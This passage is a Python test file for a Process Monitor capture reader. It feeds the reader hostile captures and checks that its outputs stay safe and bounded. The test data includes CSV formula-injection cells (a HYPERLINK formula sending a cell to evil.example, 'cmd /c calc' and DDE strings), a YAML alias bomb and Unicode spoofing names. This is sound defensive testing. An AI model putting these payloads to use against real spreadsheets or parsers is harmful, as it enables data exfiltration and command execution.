"""Hostile captures against the commands built on the core: hunting, the
text outputs (CSV, JSON lines, tables), trees, conversion and the viewer.

Every capture is small and made by the project's writer; each names a way a
capture's author could switch off, spoof or exhaust a command. Commands run
in a child interpreter under a CPU-time and address-space ceiling (generous:
they catch blow-ups, they do not measure speed). Expected answers are read
from the writer's own inputs."""

import csv
import io
import json
import os
import resource
import subprocess
import sys

import pytest

from pml_writer import EC_PROCESS, EC_REGISTRY, REG_SZ, PmlWriter, process_start, reg_set_value

MEMORY_BYTES = 2 << 30
SANITIZED = 'libasan' in os.environ.get('LD_PRELOAD', '')
PROCESS_START, REG_SET = 7, 4


def run_limited(args, cpu=60, cwd=None, stdin=None):
    """`python -m vantrel_reader ARGS` in a child under the ceilings."""

    def limits():
        resource.setrlimit(resource.RLIMIT_CPU, (cpu, cpu))
        if not SANITIZED:
            resource.setrlimit(resource.RLIMIT_AS, (MEMORY_BYTES, MEMORY_BYTES))

    return subprocess.run(
        [sys.executable, '-m', 'vantrel_reader', *args],
        preexec_fn=limits,
        capture_output=True,
        timeout=600,
        cwd=cwd,
        input=stdin,
        env=dict(os.environ, COLUMNS='100'),
    )


def strict_lines(data: bytes):
    """JSON lines as a strict reader takes them: UTF-8 without surrogates,
    lines split on every line break Python knows, each one JSON value
    without lone surrogate escapes."""
    text = data.decode('utf-8')  # strict: no surrogates
    lines = text.splitlines()
    assert len(lines) == text.count('\n')
    values = [json.loads(line) for line in lines]
    for value in values:
        json.dumps(value, ensure_ascii=False).encode('utf-8')
    return values


def strict_json(data: bytes):
    value = json.loads(data.decode('utf-8'))
    json.dumps(value, ensure_ascii=False).encode('utf-8')
    return value


def start_capture(processes, events=None):
    """A capture of processes (dicts of Process fields), each with one
    Process Start event unless `events` names the process indexes to give
    one."""
    w = PmlWriter(computer_name='WS-1')
    idx = [w.add_process(**p) for p in processes]
    for i in idx if events is None else events:
        p = w.processes[i]
        cmd = w.strings[p.command_line][0][:-2].decode('utf-16-le', 'surrogatepass')
        w.add_event(
            i,
            EC_PROCESS,
            PROCESS_START,
            thread_id=1,
            timestamp=10_000 * (i + 1),
            detail=process_start(p.parent_process_id, cmd, 'C:\\'),
        )
    return w


def rule_file(tmp_path, name, detection, source='process_creation', condition='sel'):
    body = ''.join('  ' + line + '\n' for line in detection.splitlines())
    path = tmp_path / f'{name}.yml'
    path.write_text(
        f"title: {name}\nid: 0b8a4c52-0000-4000-8000-{abs(hash(name)) % 10**12:012d}\n"
        f"status: test\nlogsource:\n  category: {source}\n  product: windows\n"
        f"detection:\n{body}  condition: {condition}\nlevel: high\n",
        encoding='utf-8',
    )
    return str(path)


# -- hunting -----------------------------------------------------------------------


@pytest.fixture
def sigma():
    return pytest.importorskip('sigma')


def test_lone_surrogates_in_process_strings_do_not_switch_hunting_off(sigma, pml_file, tmp_path):
    # An idle process whose user name holds a lone surrogate, and an active
    # one whose image path does: every rule still runs, in every format;
    # the texts are the columns' lossless form.
    w = start_capture(
        [
            dict(
                process_id=10,
                process_name='ev\ud800il.exe',
                image_path='C:\\ev\ud800il.exe',
                user='CORP\\bob',
                command_line='ev\ud800il.exe -run',
            ),
            dict(
                process_id=11,
                process_name='idle.exe',
                image_path='C:\\idle.exe',
                user='x\udfffy',
                command_line='idle.exe',
            ),
        ],
        events=[0],
    )
    path = pml_file(w)
    rules = [
        rule_file(tmp_path, 'image', 'sel:\n  Image|endswith: il.exe'),
        rule_file(tmp_path, 'user', 'sel:\n  User|contains: bob'),
    ]
    for fmt in ('csv', 'jsonl', 'table'):
        got = run_limited(['hunt', path, *rules, '--format', fmt])
        assert got.returncode == 0, got.stderr.decode()
        assert b'2 rules loaded, 2 evaluated, 0 skipped' in got.stderr
        if fmt == 'jsonl':
            lines = strict_lines(got.stdout)
            assert sorted(line['rule_title'] for line in lines) == ['image', 'user']
            assert {line['fields'].get('Image') for line in lines} == {'C:\\ev\\ud800il.exe', None}
        elif fmt == 'csv':
            rows = list(csv.DictReader(io.StringIO(got.stdout.decode('utf-8'))))
            assert sorted(r['rule_title'] for r in rows) == ['image', 'user']
        else:
            assert got.stdout.decode('utf-8').count('ev\\ud800il.exe') == 3
    # with several captures, that one is read like the others
    got = run_limited(['hunt', path, pml_file(w), *rules, '--format', 'jsonl'])
    assert got.returncode == 0, got.stderr.decode()
    assert len(strict_lines(got.stdout)) == 4


def test_a_rule_set_that_fails_to_load_is_reported(sigma, pml_file, tmp_path):
    # A YAML alias bomb: nine levels of ten aliases stand for a billion
    # values. It is refused in bounded time and memory and named, and the
    # good rule beside it still runs.
    levels = ['a0: &a0 ["x"]'] + [
        f'a{i}: &a{i} [' + ', '.join([f'*a{i - 1}'] * 10) + ']' for i in range(1, 10)
    ]
    bomb = tmp_path / 'bomb.yml'
    bomb.write_text(
        'title: bomb\nlogsource: {category: process_creation, product: windows}\n'
        'detection:\n  sel:\n    CommandLine|contains: *a9\n  condition: sel\n'
        + 'x-anchors:\n'
        + ''.join(f'  {line}\n' for line in levels)
    )
    # anchors must come before their use: put them first
    text = bomb.read_text().split('x-anchors:\n')
    bomb.write_text('x-anchors:\n' + text[1] + text[0])
    good = rule_file(tmp_path, 'good', 'sel:\n  Image|endswith: a.exe')
    path = pml_file(
        start_capture([dict(process_name='a.exe', image_path='C:\\a.exe', command_line='a.exe')])
    )
    got = run_limited(['hunt', path, str(bomb), good, '--format', 'jsonl'], cpu=30)
    err = got.stderr.decode()
    assert got.returncode == 0, err
    assert f'{bomb}: more than 1,000,000 values once its YAML aliases are expanded' in err
    assert '1 rules loaded, 1 evaluated, 0 skipped' in err
    assert [line['rule_title'] for line in strict_lines(got.stdout)] == ['good']


def test_many_contains_terms_are_matched_in_one_pass(sigma, pml_file, tmp_path):
    # 80,000 terms over four 100,000-character command lines: one term per
    # fourth command line is there.
    terms = [f'tok{i:06d}x' for i in range(80_000)]
    filler = 'abcdefghij' * 10_000
    lines = [
        filler[:50_000] + (terms[i * 20_000 + 7] if i % 2 == 0 else 'none') + filler[:50_000]
        for i in range(4)
    ]
    w = start_capture(
        [
            dict(
                process_id=100 + i,
                process_name=f'p{i}.exe',
                image_path=f'C:\\p{i}.exe',
                command_line=line,
            )
            for i, line in enumerate(lines)
        ]
    )
    rule = tmp_path / 'many.yml'
    rule.write_text(
        'title: many\nlogsource: {category: process_creation, product: windows}\n'
        'detection:\n  sel:\n    CommandLine|contains:\n'
        + ''.join(f'      - {t}\n' for t in terms)
        + '  condition: sel\nlevel: low\n'
    )
    got = run_limited(['hunt', pml_file(w), str(rule), '--format', 'jsonl'], cpu=90)
    assert got.returncode == 0, got.stderr.decode()
    found = sorted(line['process_name'] for line in strict_lines(got.stdout))
    assert found == ['p0.exe', 'p2.exe']


@pytest.mark.parametrize('every', [False, True])
def test_contains_lists_match_like_one_search_per_term(sigma, pml_file, tmp_path, every):
    # The multi-pattern matcher against Python's `in`, any letter case,
    # overlapping terms, |all too.
    import vantrel_reader

    cmds = ['Run ABC then xyz', 'abcabc', 'nothing', 'XYZ-ab', 'bcxy zz', '']
    terms = ['abc', 'xyz', 'bcx', 'ab', 'zz']
    w = start_capture(
        [
            dict(process_id=i + 1, process_name=f'p{i}.exe', command_line=c)
            for i, c in enumerate(cmds)
        ]
    )
    mod = '|contains|all' if every else '|contains'
    rule = rule_file(
        tmp_path, 'terms', f'sel:\n  CommandLine{mod}:\n' + ''.join(f'    - {t}\n' for t in terms)
    )
    with vantrel_reader.open(pml_file(w)) as cap:
        got = sorted(cap.hunt(rule)['process_name'].to_pylist())
    test = all if every else any
    assert got == sorted(
        f'p{i}.exe' for i, c in enumerate(cmds) if c and test(t in c.lower() for t in terms)
    )


def test_rules_over_their_budget_are_skipped_with_the_reason(sigma, pml_file, tmp_path):
    import vantrel_reader

    w = start_capture([dict(process_name='a.exe', image_path='C:\\a.exe', command_line='a')])
    rules = [
        rule_file(tmp_path, 'one', 'sel:\n  Image|endswith: a.exe'),
        rule_file(tmp_path, 'two', 'sel:\n  CommandLine: a'),
    ]
    with vantrel_reader.open(pml_file(w)) as cap:
        t = cap.hunt(rules, rule_seconds=0)
        assert t.num_rows == 0
        report = json.loads(t.schema.metadata[b'vantrel.hunt'])
        assert report['skipped_here'] == [
            ['one', 'took longer than 0 s'],
            ['two', 'took longer than 0 s'],
        ]
        assert cap.hunt(rules).num_rows == 2
    got = run_limited(['hunt', pml_file(w), *rules, '--rule-seconds', '0'])
    assert got.returncode == 0
    assert (
        b'  skipped: one: took longer than 0 s\n  skipped: two: took longer than 0 s\n'
        in got.stderr
    )


# -- safe text outputs ---------------------------------------------------------------

FORMULAS = {
    'process_name': '=HYPERLINK("http://evil.example/?"&A1,"click")',
    'command_line': '+cmd /c calc',
    'image_path': '-2+3',
    'user': '@SUM(1)',
    'company': '\tTAB',
    'description': '\rCR',
}
RUN_KEY = 'HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\\=cmd|"/c calc"!A0'


def run_key_capture(processes, value):
    """The processes, the first of them setting RUN_KEY to `value`."""
    w = start_capture(processes)
    w.add_event(
        0,
        EC_REGISTRY,
        REG_SET,
        thread_id=1,
        timestamp=99_000,
        detail=reg_set_value(RUN_KEY, REG_SZ, value),
    )
    return w


def formula_capture():
    return run_key_capture(
        [
            dict(process_id=50, parent_process_index=0, **FORMULAS),
            dict(process_id=51, process_name='plain.exe', command_line='plain'),
        ],
        '@evil',
    )


def csv_cells(data: bytes):
    rows = list(csv.reader(io.StringIO(data.decode('utf-8'), newline='')))
    return rows[0], [c for row in rows[1:] for c in row]


CSV_COMMANDS = [
    ['events', '{c}', '--format', 'csv'],
    ['events', '{c}', '--format', 'csv', '--fields', 'process_name,path,src_ip'],
    ['events', '{c}', '{c}', '--format', 'csv'],
    ['processes', '{c}', '--format', 'csv'],
    ['processes', '{c}', '--tree', '--format', 'csv'],
    ['count', '{c}', '--by', 'process_name,path', '--format', 'csv'],
    ['summary', 'processes', '{c}', '--format', 'csv'],
    ['summary', 'registry', '{c}', '--format', 'csv'],
    ['diff', '{b}', '{c}', '--format', 'csv'],
    ['hunt', '{c}', '{r}', '--format', 'csv'],
]


@pytest.mark.parametrize('args', CSV_COMMANDS, ids=lambda a: ' '.join(a[:2] + a[4:]))
def test_csv_cells_never_start_a_formula(pml_file, tmp_path, args):
    pytest.importorskip('duckdb')
    if args[0] == 'hunt':
        pytest.importorskip('sigma')
    names = {
        'c': pml_file(formula_capture()),
        'b': pml_file(PmlWriter()),
        'r': rule_file(tmp_path, 'any', 'sel:\n  Image|contains: "3"'),
    }
    argv = [a.format(**names) for a in args]
    got = run_limited(argv)
    assert got.returncode == 0, got.stderr.decode()
    _, cells = csv_cells(got.stdout)
    texts = set(FORMULAS.values()) | {RUN_KEY, '@evil'}
    shown = [c for c in cells if c[1:] in texts or any(t in c for t in texts)]
    assert shown, 'the hostile texts reach the output'
    assert [c for c in cells if c[:1] in ('=', '+', '-', '@', '\t', '\r')] == []
    assert any(c[:1] == "'" and c[1:].startswith(t) for c in cells for t in texts)

    raw = run_limited(argv + ['--csv-raw'])
    assert raw.returncode == 0, raw.stderr.decode()
    _, raw_cells = csv_cells(raw.stdout)
    assert any(c in texts for c in raw_cells)
    assert [c for c in raw_cells if c[:1] == "'"] == []


LINE_BREAKERS = {
    'process_name': 'cr\rinside.exe',
    'command_line': 'lf\ninside, "quoted"',
    'image_path': 'C:\\cr\r\nlf.exe',
}


def line_breaker_capture():
    return run_key_capture([dict(process_id=52, parent_process_index=0, **LINE_BREAKERS)], 'a\rb')


@pytest.mark.parametrize('args', CSV_COMMANDS, ids=lambda a: ' '.join(a[:2] + a[4:]))
def test_csv_cells_keep_their_line_ends(pml_file, tmp_path, args):
    """A text holding CR, LF, commas or quotes stays one cell: every row read
    back has the header's width and the texts come back whole."""
    pytest.importorskip('duckdb')
    if args[0] == 'hunt':
        pytest.importorskip('sigma')
    names = {
        'c': pml_file(line_breaker_capture()),
        'b': pml_file(PmlWriter()),
        'r': rule_file(tmp_path, 'any', 'sel:\n  Image|contains: "lf"'),
    }
    got = run_limited([a.format(**names) for a in args])
    assert got.returncode == 0, got.stderr.decode()
    rows = list(csv.reader(io.StringIO(got.stdout.decode('utf-8'), newline='')))
    assert len(rows) > 1 and {len(r) for r in rows} == {len(rows[0])}
    cells = [c for r in rows[1:] for c in r]
    assert any(t in c for c in cells for t in LINE_BREAKERS.values()), cells


SPOOF = {
    'process_name': 'evil\u202egnp.exe',
    'command_line': 'a\u200bb \x9b31m \u2066x\u2069',
    'user': 'u\x85v',
    'image_path': 'C:\\p\u2028q\u2029r.exe',
}


def spoof_capture():
    return start_capture([dict(process_id=60, **SPOOF)])


def test_terminal_tables_show_invisible_characters_as_escapes(pml_file):
    path = pml_file(spoof_capture())
    for argv in (
        ['processes', path],
        ['processes', path, '--tree'],
        ['events', path, '--format', 'table', '--fields', 'process_name,user'],
        ['events', path, '--format', 'cards'],
        ['count', path, '--by', 'process_name'],
        ['show', path, '0'],
        ['tour', path],
    ):
        got = run_limited(argv)
        assert got.returncode == 0, (argv, got.stderr.decode())
        text = got.stdout.decode('utf-8')
        assert 'evil\\u202egnp.exe' in text, argv
        assert not any(c in text for c in '\u202e\u200b\x9b\u2066\u2069\x85\u2028\u2029'), argv


def test_data_formats_keep_the_text_exact_and_json_lines_stay_strict(pml_file, tmp_path):
    pq = pytest.importorskip('pyarrow.parquet')
    path = pml_file(spoof_capture())
    fields = 'process_name,command_line,user,image_path'
    got = run_limited(['events', path, '--format', 'jsonl', '--fields', fields])
    assert got.returncode == 0
    (line,) = strict_lines(got.stdout)
    assert {k: line[k] for k in SPOOF} == SPOOF
    out = tmp_path / 'x.parquet'
    assert run_limited(['events', path, '--output', str(out), '--fields', fields]).returncode == 0
    assert {k: v[0] for k, v in pq.read_table(out).to_pydict().items() if k in SPOOF} == SPOOF
    for argv in (
        ['processes', path, '--format', 'json'],
        ['processes', path, '--tree', '--format', 'json'],
        ['show', path, '0', '--format', 'json'],
    ):
        got = run_limited(argv)
        value = strict_json(got.stdout)
        first = value[0] if isinstance(value, list) else value
        assert first['process_name'] == SPOOF['process_name']
    for fmt in ('timesketch', 'ecs'):
        got = run_limited(['events', path, '--format', fmt])
        assert len(strict_lines(got.stdout)) == 1


def test_json_lines_of_lone_surrogates_are_strict(pml_file):
    # Lone surrogates in names, and in a detail, are written as the text
    # the columns hold ("\ud800": backslash, u, four digits), never as the
    # escape strict readers refuse.
    w = start_capture([dict(process_id=70, process_name='x\ud800.exe', command_line='c\udfff')])
    w.add_event(
        0,
        EC_REGISTRY,
        REG_SET,
        thread_id=1,
        timestamp=5,
        detail=reg_set_value('HKCU\\k\udc00', REG_SZ, 'v\ud801'),
    )
    path = pml_file(w)
    for argv in (
        ['events', path, '--format', 'jsonl'],
        ['events', path, '--format', 'jsonl', '--fields', 'process_name,detail,src_ip'],
        ['events', path, path, '--format', 'jsonl'],
    ):
        got = run_limited(argv)
        assert got.returncode == 0, got.stderr.decode()
        lines = strict_lines(got.stdout)
        assert len(lines) == 2
        assert {line['process_name'] for line in lines} == {'x\\ud800.exe'}
        assert b'\\ud8' not in got.stdout.replace(b'\\\\ud8', b'')


def test_the_report_shows_invisible_characters_and_carries_a_policy(pml_file, tmp_path):
    pytest.importorskip('duckdb')
    pytest.importorskip('jinja2')
    out = tmp_path / 'r.html'
    got = run_limited(['report', pml_file(spoof_capture()), '--output', str(out)])
    assert got.returncode == 0, got.stderr.decode()
    html = out.read_text(encoding='utf-8')
    assert 'evil\\u202egnp.exe' in html
    assert not any(c in html for c in '\u202e\u200b\x9b\u2066\u2069\x85\u2028\u2029')
    assert '<meta http-equiv="Content-Security-Policy" content="default-src \'none\';' in html


# -- the viewer ------------------------------------------------------------------------


@pytest.fixture
def viewer_server():
    pytest.importorskip('starlette')
    pytest.importorskip('uvicorn')
    from test_view import Server

    started = []

    def start(path, *args):
        server = Server(path, *args)
        started.append(server)
        return server

    yield start
    for server in started:
        server.stop()


def chain_capture(n, events_at=(), **extra):
    """Processes 0..n-1, each the child of the one before."""
    w = PmlWriter()
    for i in range(n):
        w.add_process(
            i,
            process_id=1000 + i,
            parent_process_index=i - 1 if i else 0xFFFFFFFF,
            process_name=f'p{i}.exe',
            command_line=f'p{i}',
            **extra,
        )
    for i in events_at:
        w.add_event(
            i,
            EC_PROCESS,
            PROCESS_START,
            thread_id=1,
            timestamp=10 + i,
            detail=process_start(1000 + i - 1, f'p{i}', 'C:\\'),
        )
    return w


def get_json(server, path, **kw):
    status, headers, body = server.request(path, headers={'X-Vantrel-Token': server.token}, **kw)
    return status, json.loads(body)


def test_viewer_bounds_bodies_pages_and_parent_chains(pml_file, viewer_server):
    n = 20_000
    server = viewer_server(pml_file(chain_capture(n, events_at=[n - 1])))
    status, got = get_json(
        server,
        '/api/filter',
        method='POST',
        body=b'{"parts": [' + b' ' * (2 << 20) + b']}',
    )
    assert status == 413 and 'larger than' in got['error']
    status, got = get_json(server, '/api/info')
    assert status == 200 and got['events'] == 1

    status, page = get_json(server, '/api/processes')
    assert status == 200 and page['total'] == n and len(page['processes']) == 5000
    assert [p['depth'] for p in page['processes'][:3]] == [0, 1, 2]
    status, last = get_json(server, f'/api/processes?start={n - 10}')
    assert [p['process_index'] for p in last['processes']] == list(range(n - 10, n))

    status, props = get_json(server, '/api/event/0')
    parents = props['process']['parents']
    assert [p['process_index'] for p in parents] == list(range(n - 2, n - 102, -1))
    assert props['process']['more_parents'] == n - 1 - 100


def test_viewer_refuses_a_remote_host_without_the_option(pml_file):
    pytest.importorskip('starlette')
    path = pml_file(chain_capture(2))
    got = run_limited(['view', path, '--no-browser', '--host', '0.0.0.0'], cpu=20)
    assert got.returncode == 2
    assert b'--allow-remote' in got.stderr and b'unencrypted' in got.stderr


def test_viewer_on_other_loopback_addresses_does_not_warn(pml_file, viewer_server):
    server = viewer_server(pml_file(chain_capture(2)), '--host', '127.0.0.2')
    assert server.host == '127.0.0.2'
    status, got = get_json(server, '/api/info')
    assert status == 200
    server.stop()
    assert 'warning' not in server.proc.stderr.read()


def test_viewer_answers_cleanly_for_a_capture_truncated_under_it(pml_file, viewer_server):
    path = pml_file(chain_capture(50, events_at=range(50)))
    server = viewer_server(path)
    os.truncate(path, 4096)
    for url in (
        '/api/processes',
        '/api/event/3',
        '/api/rows?filter=' + get_json(server, '/api/info')[1]['everything'],
    ):
        status, got = get_json(server, url)
        assert status in (200, 500), url
        if status == 500:
            assert 'truncated' in got['error']
    server.stop()
    assert 'Traceback' not in server.proc.stderr.read()


def busy_capture():
    """One event of 65,535 frames in a process of 100,000 modules: its
    properties take a while to resolve."""
    from pml_writer import Module

    w = PmlWriter()
    mods = [Module(0x10000000 + 0x10000 * i, 0x1000, 'C:\\m.dll') for i in range(100_000)]
    w.add_process(0, process_id=4, process_name='busy.exe', modules=mods)
    w.add_event(
        0,
        EC_PROCESS,
        PROCESS_START,
        thread_id=1,
        timestamp=1,
        stack=[0x10000000 + 0x10000 * (i % 100_000) + 8 for i in range(65_535)],
        detail=process_start(0, 'busy', 'C:\\'),
    )
    return w


def test_viewer_stays_responsive_and_stops_promptly_under_heavy_requests(pml_file, viewer_server):
    # One event with 65,535 frames in a process of 100,000 modules: the
    # requests for its properties may take long; /api/info still answers
    # and SIGTERM stops the server at once.
    import threading
    import time

    server = viewer_server(pml_file(busy_capture()))

    def ask():
        try:
            server.request('/api/event/0', headers={'X-Vantrel-Token': server.token})
        except OSError:  # the server stopped under it
            pass

    threads = [threading.Thread(target=ask, daemon=True) for _ in range(8)]
    for t in threads:
        t.start()
    time.sleep(0.5)
    t0 = time.monotonic()
    status, got = get_json(server, '/api/info')
    assert status == 200 and time.monotonic() - t0 < 5
    t0 = time.monotonic()
    server.proc.terminate()
    server.proc.wait(15)
    assert time.monotonic() - t0 < 10


def helper_pids(pid):
    """The viewer's helper processes among the children of `pid`."""
    found = []
    for task in os.listdir(f'/proc/{pid}/task'):
        try:
            with open(f'/proc/{pid}/task/{task}/children') as f:
                kids = [int(k) for k in f.read().split()]
        except OSError:
            continue
        for kid in kids:
            try:
                with open(f'/proc/{kid}/cmdline', 'rb') as f:
                    cmd = f.read()
            except OSError:
                continue
            if b'multiprocessing' in cmd and b'resource_tracker' not in cmd:
                found.append(kid)
    return found


def cpu_seconds(pids):
    total = 0
    for pid in pids:
        try:
            with open(f'/proc/{pid}/stat') as f:
                fields = f.read().rsplit(')', 1)[1].split()
        except OSError:
            continue
        total += int(fields[11]) + int(fields[12])  # utime, stime in ticks
    return total / os.sysconf('SC_CLK_TCK')


def test_abandoned_heavy_requests_stop_their_work(long_capture, viewer_server):
    # A summary of 400,000 events takes seconds. A request for it past its
    # time (in the application, with a one-second limit) and one whose
    # browser goes away (through the real server): either way the work
    # stops with the request, not seconds later.
    import socket
    import time

    pytest.importorskip('starlette')
    from test_view import asgi_get

    import vantrel_reader
    from vantrel_reader.view import server as view_server

    path = long_capture
    with vantrel_reader.open(path) as cap:
        viewer = view_server.Viewer(cap)
        viewer.hosts = view_server.allowed_hosts('127.0.0.1', 8123)
        app = view_server.build_app(viewer)
        old = view_server.REQUEST_SECONDS
        view_server.REQUEST_SECONDS = 1.0
        try:
            t0 = time.monotonic()
            status, got = asgi_get(app, '/api/summary/files', viewer.token)
            assert status == 503 and 'took longer than 1 s' in got['error']
            assert time.monotonic() - t0 < 5
            stopped = time.monotonic() + 2
            while helper_pids(os.getpid()) and time.monotonic() < stopped:
                time.sleep(0.05)
            assert helper_pids(os.getpid()) == []  # stopped and gone
            view_server.REQUEST_SECONDS = old
            status, got = asgi_get(app, '/api/processes', viewer.token)
            assert status == 200 and got['total'] == 1  # a new helper answers
        finally:
            view_server.REQUEST_SECONDS = old
            viewer.close()
        assert helper_pids(os.getpid()) == []

    server = viewer_server(path)
    conn = socket.create_connection((server.host, server.port))
    conn.sendall(
        f'GET /api/summary/files HTTP/1.1\r\nHost: {server.host}:{server.port}\r\n'
        f'X-Vantrel-Token: {server.token}\r\n\r\n'.encode()
    )

    def everyone():
        return [server.proc.pid, *helper_pids(server.proc.pid)]

    start, deadline = cpu_seconds(everyone()), time.monotonic() + 20
    while cpu_seconds(everyone()) - start < 1 and time.monotonic() < deadline:
        time.sleep(0.2)  # until the request's work is well under way
    conn.close()
    time.sleep(1.5)  # it looks for its browser twice a second
    before = cpu_seconds(everyone())
    time.sleep(1.5)
    assert cpu_seconds(everyone()) - before < 0.5  # nothing works on for it
    status, got = get_json(server, '/api/info')
    assert status == 200 and got['events'] == 400_000


# -- trees and chains ----------------------------------------------------------------


def flatten(forest):
    """(depth, process_index) of a JSON forest, depth first, without recursion;
    an object deeper than the nesting carries its "depth"."""
    out, stack = [], [(0, n) for n in reversed(forest)]
    while stack:
        depth, node = stack.pop()
        out.append((node.get('depth', depth), node['process_index']))
        stack.extend((depth + 1, c) for c in reversed(node['children']))
    return out


@pytest.mark.parametrize('n', [20_000, 100_000])
def test_long_process_chains_are_walked_in_bounded_time_and_memory(pml_file, tmp_path, n):
    path = pml_file(chain_capture(n, events_at=[0, n // 2, n - 1]))
    got = run_limited(['processes', path, '--tree'])
    assert got.returncode == 0, got.stderr.decode()
    lines = got.stdout.decode('utf-8').splitlines()[2:]
    assert [line.split()[0] for line in lines] == [str(i) for i in range(n)]
    assert max(map(len, lines)) < 200  # indentation capped
    assert f'[{n - 1}] └─ p{n - 1}.exe' in lines[-1]

    got = run_limited(['processes', path, '--tree', '--format', 'json'])
    assert got.returncode == 0, got.stderr.decode()
    assert flatten(strict_json(got.stdout)) == [(i, i) for i in range(n)]
    if n > 20_000:
        return
    got = run_limited(['processes', path, '--tree', '--format', 'csv'])
    assert [r[0] for r in csv.reader(io.StringIO(got.stdout.decode()))][1:] == [
        str(i) for i in range(n)
    ]
    got = run_limited(['tour', path])
    assert got.returncode == 0 and f'... {n - 15:,} more' in got.stdout.decode()
    got = run_limited(
        ['events', path, '--pid', '1000', '--tree', '--format', 'csv', '--fields', 'pid']
    )
    assert got.stdout.decode().split() == ['PID', '1000', str(1000 + n // 2), str(999 + n)]
    for argv in (
        ['report', path, '-o', str(tmp_path / 'r.html')],
        ['summary', 'processes', path, '--format', 'csv'],
    ):
        if not all(__import__('importlib').util.find_spec(m) for m in ('duckdb', 'jinja2')):
            break
        got = run_limited(argv)
        assert got.returncode == 0, (argv, got.stderr.decode())


def test_overlapping_process_records_list_as_a_bounded_tree(pml_file):
    # 50,000 records at 4-byte steps of one run of counting words: record
    # j reads process index j and parent index j + 3, so the processes form
    # long chains (the same shape at 1,000,000 records, an 8 MB capture,
    # once took all the machine's memory).
    import struct

    from test_hostile import with_tables

    m = 50_000
    w = with_tables(PmlWriter(), struct.pack(f'<I{m}I{m}I', m, *range(m), *range(4, 4 + 4 * m, 4)))
    w.add_event(0, EC_PROCESS, 3, detail=b'\0' * 8)
    path = pml_file(w)
    got = run_limited(['processes', path, '--tree'])
    assert got.returncode == 0, got.stderr.decode()
    assert max(map(len, got.stdout.decode().splitlines())) < 400
    tree = strict_json(run_limited(['processes', path, '--tree', '--format', 'json']).stdout)
    import vantrel_reader

    with vantrel_reader.open(path) as cap:
        parent = {p['process_index']: p['parent_process_index'] for p in cap.processes()}
    # brute force: parents outside the listing make roots; a loop of parents
    # is cut at its lowest index, which becomes a root too
    roots = {i for i in parent if parent[i] not in parent or parent[i] == i}
    seen = set()

    def reach(r):
        todo = [r]
        while todo:
            i = todo.pop()
            seen.add(i)
            todo += [c for c in kids.get(i, []) if c not in roots]

    kids = {}
    for i in sorted(parent):
        kids.setdefault(parent[i], []).append(i)
    for r in sorted(roots):
        reach(r)
    for i in sorted(parent):
        if i not in seen:
            roots.add(i)
            reach(i)
    expected, todo = [], [(0, r) for r in sorted(roots, reverse=True)]
    while todo:
        depth, i = todo.pop()
        expected.append((depth, i))
        todo.extend((depth + 1, c) for c in reversed(kids.get(i, [])) if c not in roots)
    assert len(expected) == m and flatten(tree) == expected


# -- convert ---------------------------------------------------------------------------


def test_a_second_convert_into_one_dataset_is_refused(pml_file, tmp_path):
    from vantrel_reader import fleet

    cap = pml_file(start_capture([dict(process_name='a.exe', command_line='a')]))
    out = tmp_path / 'ds'
    out.mkdir()
    with fleet.dataset_lock(str(out)):  # a run in progress
        got = run_limited(['convert', cap, '--output', str(out)])
    assert got.returncode == 1
    assert f'another convert is writing into {out}' in got.stderr.decode()
    assert sorted(p.name for p in out.iterdir()) == ['_vantrel_convert.lock']
    got = run_limited(['convert', cap, '--output', str(out)])
    assert got.returncode == 0, got.stderr.decode()


def test_convert_names_temporary_files_past_parquet_globs_and_merges_the_manifest(
    pml_file, tmp_path, monkeypatch
):
    import fnmatch

    from vantrel_reader import fleet

    duckdb = pytest.importorskip('duckdb')
    caps = [
        pml_file(start_capture([dict(process_name=f'{n}.exe', command_line=n)]), f'{n}.pml')
        for n in ('a', 'b')
    ]
    out = tmp_path / 'ds'
    replaced = []
    real_replace = os.replace
    monkeypatch.setattr(fleet.os, 'replace', lambda a, b: (replaced.append(a), real_replace(a, b)))
    fleet.convert(caps[:1], out, jobs=1)
    monkeypatch.undo()
    assert replaced and not [
        t for t in replaced if fnmatch.fnmatch(os.path.basename(t), '*.parquet')
    ]
    # a file left by a run killed outright does not trouble readers of the
    # dataset, and the next run removes it
    folder = out / 'computer=WS-1'
    stale = folder / os.path.basename(replaced[0])
    stale.write_bytes(b'half a parquet file')
    query = "select count(*) from read_parquet(?, hive_partitioning = true)"
    assert duckdb.connect().execute(query, [str(out / '**' / '*.parquet')]).fetchall() == [(1,)]
    # another run recorded a capture since this one read the manifest: kept
    manifest = fleet._read_manifest(str(out))
    fleet.convert(caps[1:], out, jobs=1)
    fleet._write_manifest(str(out), manifest)
    assert sorted(e['capture'] for e in fleet._read_manifest(str(out))['captures'].values()) == [
        'a.pml',
        'b.pml',
    ]
    assert not stale.exists()
    assert duckdb.connect().execute(query, [str(out / '**' / '*.parquet')]).fetchall() == [(2,)]


# -- batches bounded in bytes ------------------------------------------------------------


HUGE_EVENTS = 110


def test_events_naming_one_huge_detail_export_in_bounded_memory(pml_file, tmp_path):
    # 110 events whose offsets all name one record with a 21 MB environment:
    # one batch of them would hold 2.3 GB of detail text in one column
    # (the export used to fail: texts of one column past 2 GiB); batches
    # stay within 64 MiB whatever --batch-size says.
    pq = pytest.importorskip('pyarrow.parquet')
    from pml_writer import HEADER_SIZE

    w = PmlWriter()
    w.add_process(0, process_id=1, process_name='big.exe')
    env = 'A=' + 'x' * 10_500_000
    w.add_event(
        0,
        EC_PROCESS,
        PROCESS_START,
        thread_id=1,
        timestamp=5,
        detail=process_start(0, 'big', 'C:\\', [env]),
    )
    for _ in range(HUGE_EVENTS - 1):
        w.add_event(0, EC_PROCESS, PROCESS_START, thread_id=1, timestamp=5)
    w.to_bytes()
    w.offset_overrides.update({i: HEADER_SIZE for i in range(1, HUGE_EVENTS)})
    path = pml_file(w)
    out = tmp_path / 'big.parquet'
    for extra in ([], ['--batch-size', '1000']):

        def limits():
            resource.setrlimit(resource.RLIMIT_AS, (MEMORY_BYTES, MEMORY_BYTES))

        got = subprocess.run(
            [
                sys.executable,
                '-m',
                'vantrel_reader',
                'events',
                path,
                '--output',
                str(out),
                '--fields',
                'process_name,detail',
                *extra,
            ],
            preexec_fn=None if SANITIZED else limits,
            capture_output=True,
            timeout=300,
        )
        assert got.returncode == 0, got.stderr.decode()
    f = pq.ParquetFile(out)
    assert f.metadata.num_rows == HUGE_EVENTS
    assert max(f.metadata.row_group(i).total_byte_size for i in range(f.num_row_groups)) < 200 << 20
    details = f.read(columns=['detail']).column('detail').to_pylist()
    assert len(set(details)) == 1 and json.loads(details[0])['Environment'].strip() == env


def test_viewer_pages_of_events_naming_one_huge_detail_stay_small(pml_file, viewer_server):
